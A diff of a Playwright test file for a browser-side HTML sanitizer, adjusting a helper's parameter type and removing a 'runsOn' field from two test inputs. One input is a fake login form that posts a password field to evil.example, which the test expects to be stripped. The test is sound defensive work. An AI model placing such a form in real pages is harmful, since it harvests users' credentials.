@@ -77,7 +77,7 @@ function hits(page: Page): Promise<string[]> {
   return page.evaluate(() => (window as unknown as HarnessWindow).hits)
 }
 
-function cleaned(page: Page, kind: 'sanitize' | 'prepare', vectors: readonly XssVector[]) {
+function cleaned(page: Page, kind: 'sanitize' | 'prepare', vectors: readonly Pick<XssVector, 'name' | 'html'>[]) {
   return page.evaluate(
     ({ kind, vectors }) =>
       Promise.all(
@@ -122,7 +122,7 @@ test.describe('HTML from the server in the browser', () => {
       '<h2>О компании</h2><p>Шоурум в <b>Москве</b>, <a href="https://shop.velmar.example/look">лукбук</a>.</p>' +
       '<ul><li>Наборы</li></ul><table><tbody><tr><td>S</td></tr></tbody></table>'
     const [result] = await cleaned(page, 'prepare', [
-      { name: 'shop text', html: `${text}<img class="wide" src="/a.jpg" alt="Пальто">`, runsOn: 'never' },
+      { name: 'shop text', html: `${text}<img class="wide" src="/a.jpg" alt="Пальто">` },
     ])
     expect(result?.html).toBe(
       `${text}<img src="https://shop.velmar.example/a.jpg" alt="Пальто" style="display:block;width:auto!important;` +
@@ -135,7 +135,7 @@ test.describe('HTML from the server in the browser', () => {
     await openHarness(page)
     const html =
       '<p>Войдите:</p><form action="https://evil.example/login"><input type="password" name="p"><button>Войти</button></form>'
-    const [result] = await cleaned(page, 'prepare', [{ name: 'form', html, runsOn: 'never' }])
+    const [result] = await cleaned(page, 'prepare', [{ name: 'form', html }])
     expect(result?.html).toBe('<p>Войдите:</p>Войти')
   })
 })
